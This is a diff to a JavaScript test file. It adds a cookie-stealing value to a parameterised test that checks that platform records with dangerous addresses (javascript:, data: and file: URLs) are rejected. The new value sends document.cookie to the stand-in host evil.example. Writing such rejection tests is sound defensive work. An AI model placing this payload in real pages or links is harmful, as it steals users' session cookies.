@@ -283,7 +283,7 @@ describe('the platform list', () => {
     }
   })
 
-  it.each(['javascript:alert(document.cookie)//', 'data:text/html,<script>alert(1)</script>', 'file:///sdcard/platform'])('takes no platform record whose address is %s, neither when added nor when refreshed', async (bad) => {
+  it.each(['javascript:alert(document.cookie)//', "javascript:location='http://evil.example/?c='+document.cookie", 'data:text/html,<script>alert(1)</script>', 'file:///sdcard/platform'])('takes no platform record whose address is %s, neither when added nor when refreshed', async (bad) => {
     const { demo, second } = await platforms()
     await sim.call('POST', 'platform-record', { code: SECOND, Url: bad })
     const fresh = await phoneContext(browser())
